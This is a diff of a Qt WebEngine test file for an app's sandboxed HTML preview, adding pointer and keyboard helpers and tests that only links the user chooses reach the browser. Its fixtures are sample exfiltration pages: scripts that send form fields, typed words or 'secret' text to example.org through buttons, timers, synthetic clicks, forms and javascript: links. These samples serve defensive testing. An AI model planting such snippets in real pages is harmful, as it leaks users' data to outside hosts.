@@ -11,6 +11,7 @@
 #include <QDeadlineTimer>
 #include <QFile>
 #include <QHostAddress>
+#include <QMouseEvent>
 #include <QNetworkDatagram>
 #include <QTcpServer>
 #include <QTemporaryDir>
@@ -24,6 +25,8 @@
 #include <httplib.h>
 
 #include <atomic>
+#include <functional>
+#include <optional>
 #include <thread>
 
 namespace lumaroq {
@@ -90,35 +93,107 @@ struct Preview {
         return waitUntil([&] { return evaluate(QStringLiteral("!!(%1)").arg(expression), 5000).toBool(); });
     }
 
-    // The preview's own page loaded: the blank document before it is "complete" too.
+    // The preview's own page loaded: the blank document before it is "complete" too. From then on the links that
+    // the engine shows under the pointer (or focused) are recorded.
     bool loaded()
     {
         if (!waitUntil([&] { return page() && page()->url().scheme() == QLatin1String(kPreviewScheme); }))
             return false;
+        QObject::connect(page(), &QWebEnginePage::linkHovered, page(), [this](const QString &url) { shown = url; });
         return waitForScript(QStringLiteral("location.protocol === '%1:' && document.readyState === 'complete'")
                                  .arg(QLatin1String(kPreviewScheme)));
     }
 
-    // A click of the user's mouse on the middle of the element, as the window system delivers it to the widget
-    // the engine draws into.
-    bool click(const QString &selector)
+    // The widget the engine draws into, which gets the window system's input; it comes a little after the page
+    // is ready, later on a loaded machine.
+    QWidget *input()
     {
-        const QVariant box = evaluate(QStringLiteral("(() => { const r = document.querySelector('%1')"
-                                                     ".getBoundingClientRect(); return [r.x + r.width / 2,"
-                                                     " r.y + r.height / 2]; })()")
-                                          .arg(selector));
-        const QVariantList xy = box.toList();
-        // The widget the engine draws into comes a little after the page is ready, later on a loaded machine.
         QWidget *target = nullptr;
         waitUntil([&] { return (target = view()->focusProxy()) != nullptr; });
-        if (xy.size() != 2 || !target) {
-            ADD_FAILURE() << "no place to click " << selector.toStdString() << ": " << xy.size() << " coordinates, "
-                          << (target ? "a" : "no") << " widget to click on";
-            return false;
+        return target;
+    }
+
+    // The middle of the element, in the view's coordinates.
+    std::optional<QPoint> middleOf(const QString &selector)
+    {
+        const QVariantList xy = evaluate(QStringLiteral("(() => { const r = document.querySelector('%1')"
+                                                        ".getBoundingClientRect(); return [r.x + r.width / 2,"
+                                                        " r.y + r.height / 2]; })()")
+                                             .arg(selector))
+                                    .toList();
+        if (xy.size() != 2)
+            return std::nullopt;
+        return QPoint(int(xy[0].toDouble()), int(xy[1].toDouble()));
+    }
+
+    // The user's pointer moved onto the middle of the element, as the window system delivers it, and the engine has
+    // shown what is there: the element's link when it is in one, else the page has seen the pointer arrive.
+    std::optional<QPoint> hover(const QString &selector)
+    {
+        const auto at = middleOf(selector);
+        QWidget *target = input();
+        if (!at || !target) {
+            ADD_FAILURE() << "no place to point at " << selector.toStdString() << ": " << (at ? "a" : "no")
+                          << " place, " << (target ? "a" : "no") << " widget to point on";
+            return std::nullopt;
         }
-        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(int(xy[0].toDouble()), int(xy[1].toDouble())));
+        // A link of a picture holds its address as an animated string of its own.
+        const QString link = evaluate(QStringLiteral("(() => { const a = document.querySelector('%1').closest('a');"
+                                                     " if (!a) return ''; return typeof a.href === 'string' ? a.href"
+                                                     " : new URL(a.href.baseVal, document.baseURI).href; })()")
+                                          .arg(selector))
+                                 .toString();
+        evaluate(QStringLiteral("window.pointedAt = null; addEventListener('mousemove',"
+                                " e => { window.pointedAt = [e.clientX, e.clientY]; }, {capture: true, once: true}); 1"));
+        QTest::lastMouseTimestamp += 20;
+        QMouseEvent move(QEvent::MouseMove, *at, target->mapToGlobal(*at), Qt::NoButton, Qt::NoButton, Qt::NoModifier);
+        move.setTimestamp(QTest::lastMouseTimestamp);
+        QApplication::sendEvent(target, &move);
+        const bool seen = waitForScript(QStringLiteral("window.pointedAt"))
+            && waitUntil([&] { return QUrl(shown) == QUrl(link); });
+        if (!seen) {
+            ADD_FAILURE() << "the engine did not show " << selector.toStdString() << " under the pointer; it shows \""
+                          << shown.toStdString() << "\" for \"" << link.toStdString() << "\"";
+            return std::nullopt;
+        }
+        return at;
+    }
+
+    // A click of the user's mouse on the middle of the element, the pointer brought there first.
+    bool click(const QString &selector, Qt::MouseButton button = Qt::LeftButton)
+    {
+        const auto at = hover(selector);
+        if (!at)
+            return false;
+        QTest::mouseClick(input(), button, {}, *at);
         return true;
     }
+
+    // Keys of the user's keyboard, as the window system delivers them to the view the user works in.
+    void keys(const QList<Qt::Key> &keys)
+    {
+        QWidget *target = focused();
+        ASSERT_TRUE(target);
+        for (Qt::Key key : keys)
+            QTest::keyClick(target, key);
+    }
+    void type(const char *text)
+    {
+        QWidget *target = focused();
+        ASSERT_TRUE(target);
+        QTest::keyClicks(target, QString::fromLatin1(text));
+    }
+    QWidget *focused()
+    {
+        QWidget *target = input();
+        if (!target)
+            return nullptr;
+        QApplication::setActiveWindow(&window);
+        target->setFocus(Qt::OtherFocusReason);
+        return waitUntil([&] { return target->hasFocus(); }) ? target : nullptr;
+    }
+
+    QString shown; // the link the engine shows last
 };
 
 TEST(SandboxedPreviewTest, ShowsThePageFromMemoryAndSendsWebLinksToTheBrowser)
@@ -149,8 +224,8 @@ TEST(SandboxedPreviewTest, ShowsThePageFromMemoryAndSendsWebLinksToTheBrowser)
 TEST(SandboxedPreviewTest, NewWindowsGoToTheBrowserOnlyForWebAddresses)
 {
     Preview p(QStringLiteral("<!doctype html><body>"
-                             "<button id=other onclick=\"window.open('ftp://example.org/file')\">ftp</button>"
-                             "<button id=own onclick=\"window.open('vexarin-ai-app://page/x')\">own</button>"
+                             "<a id=other target=_blank href=\"ftp://example.org/file\">ftp</a> "
+                             "<a id=own target=_blank href=\"vexarin-ai-app://page/x\">own</a> "
                              "<a id=web target=_blank href=\"http://example.org/new\">new</a></body>"));
     ASSERT_TRUE(p.loaded());
     const auto windows = QApplication::topLevelWidgets().size();
@@ -170,8 +245,8 @@ TEST(SandboxedPreviewTest, OnlyTheUsersClicksReachTheBrowser)
     Preview p(QStringLiteral(
         "<!doctype html><meta http-equiv=refresh content=\"0; url=https://example.org/refresh\">"
         "<body><a id=link href=\"https://example.org/clicked\">link</a>"
-        "<button id=many onclick=\"for (let i = 0; i < 25; ++i) window.open('https://example.org/w' + i)\">"
-        "many</button><script>"
+        "<a id=many target=_blank href=\"https://example.org/w0\""
+        " onclick=\"for (let i = 0; i < 25; ++i) window.open('https://example.org/w' + i)\">many</a><script>"
         "for (let i = 0; i < 25; ++i) window.open('https://example.org/open?n=' + i + '&text=secret');"
         "setTimeout(() => { location.href = 'https://example.org/script?text=secret'; }, 50);"
         "setTimeout(() => { document.getElementById('link').click(); }, 100);"
@@ -191,6 +266,103 @@ TEST(SandboxedPreviewTest, OnlyTheUsersClicksReachTheBrowser)
     ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
     QTest::qWait(2500);
     EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/w0"))}) << "one window for one click";
+}
+
+// A primary click on a link, or Enter on a link the user moved the focus to with Tab, opens exactly the link's
+// address, whether the link goes in place or asks for a window.
+TEST(SandboxedPreviewTest, AChosenLinkOpensAtItsOwnAddress)
+{
+    struct Case { const char *why; const char *body; std::function<void(Preview &)> choose; const char *address; };
+    const Case cases[] = {
+        {"a click on a link with encoded parts",
+         "<a id=link href=\"https://example.org/a%20b/%C3%A9?q=x%26y&amp;r=%2F#part\">link</a>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"))); },
+         "https://example.org/a%20b/%C3%A9?q=x%26y&r=%2F#part"},
+        {"a click on a link that asks for a window",
+         "<a id=link target=_blank href=\"https://example.org/window\">link</a>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"))); }, "https://example.org/window"},
+        {"a click on a link of a picture",
+         "<svg width=200 height=80><a id=link href=\"https://example.org/picture\">"
+         "<rect width=200 height=80 fill=teal></rect></a></svg>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"))); }, "https://example.org/picture"},
+        {"Enter on the link Tab moved to",
+         "<button id=start>start</button> <a id=link href=\"https://example.org/keyboard\">link</a>",
+         [](Preview &p) {
+             ASSERT_TRUE(p.click(QStringLiteral("#start")));
+             p.keys({Qt::Key_Tab});
+             ASSERT_TRUE(p.waitForScript(QStringLiteral("document.activeElement.id === 'link'")));
+             p.keys({Qt::Key_Return});
+         },
+         "https://example.org/keyboard"},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.why);
+        Preview p(QStringLiteral("<!doctype html><body>%1</body>").arg(QString::fromLatin1(c.body)));
+        ASSERT_TRUE(p.loaded());
+        c.choose(p);
+        ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
+        EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QString::fromLatin1(c.address))});
+        EXPECT_TRUE(p.waitForScript(QStringLiteral("location.protocol === 'vexarin-ai-app:'")))
+            << "the preview stays on its page";
+    }
+}
+
+// Ways a page (which an outside page can steer through the assistant's answer) could have sent what it holds out
+// on a click or a key of the user's that chose no link. Each page tells when its attempt is done; then the user's
+// click on another link shows that the engine had answered every request before it, and only that link went out.
+TEST(SandboxedPreviewTest, WhatTheUserDidNotChooseNeverReachesTheBrowser)
+{
+    struct Case { const char *why; const char *body; std::function<void(Preview &)> act; };
+    const Case cases[] = {
+        {"a button that sends a field of the page",
+         "<input id=field value=hunter2><button id=send onclick=\"location.href ="
+         " 'https://example.org/collect?field=' + field.value; document.title = 'tried'\">send</button>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#send"))); }},
+        {"a right click on the link, which the page then clicks itself",
+         "<script>document.oncontextmenu = e => e.preventDefault();"
+         "document.addEventListener('mouseup', e => { if (e.button !== 2) return;"
+         " document.getElementById('link').click(); document.title = 'tried'; });</script>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"), Qt::RightButton)); }},
+        {"a window a timer opens after a click on text",
+         "<script>text.onclick = () => setTimeout(() => {"
+         " window.open('https://example.org/later'); document.title = 'tried'; }, 1500);</script>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#text"))); }},
+        {"a link that a script clicks after a click on text",
+         "<a id=other href=\"https://example.org/synthetic\">other</a><script>text.onclick = () => setTimeout(() => {"
+         " document.getElementById('other').click(); document.title = 'tried'; }, 300);</script>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#text"))); }},
+        {"a form that opens a window with its fields",
+         "<form action=\"https://example.org/form\" target=_blank onsubmit=\"document.title = 'tried'\">"
+         "<input name=field value=hunter2><button id=submit>go</button></form>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#submit"))); }},
+        {"a script link that goes out in place",
+         "<a id=script href=\"javascript:document.title = 'tried';"
+         " location.href = 'https://example.org/script?field=hunter2'; void 0\">script</a>",
+         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#script"))); }},
+        {"a field the page focused, which sends each word typed",
+         "<input id=field><script>field.focus(); field.addEventListener('keydown', e => {"
+         " if (e.key === ' ') window.open('https://example.org/typed?text=' + encodeURIComponent(field.value)); });"
+         "field.addEventListener('input', () => {"
+         " if (field.value === 'hunter2 my password ') document.title = 'tried'; });</script>",
+         [](Preview &p) {
+             ASSERT_TRUE(p.waitForScript(QStringLiteral("document.activeElement.id === 'field'")));
+             p.type("hunter2 my password ");
+             p.keys({Qt::Key_Return});
+         }},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.why);
+        Preview p(QStringLiteral("<!doctype html><body><p id=text>plain text</p>"
+                                 "<a id=link href=\"https://example.org/clicked\">link</a> "
+                                 "<a id=check href=\"https://example.org/check\">check</a> %1</body>")
+                      .arg(QString::fromLatin1(c.body)));
+        ASSERT_TRUE(p.loaded());
+        c.act(p);
+        ASSERT_TRUE(p.waitForScript(QStringLiteral("document.title === 'tried'")));
+        ASSERT_TRUE(p.click(QStringLiteral("#check")));
+        ASSERT_TRUE(waitUntil([&] { return p.opened.contains(QUrl(QStringLiteral("https://example.org/check"))); }));
+        EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/check"))});
+    }
 }
 
 TEST(SandboxedPreviewTest, PermissionRequestsAreRefusedWithoutAPrompt)
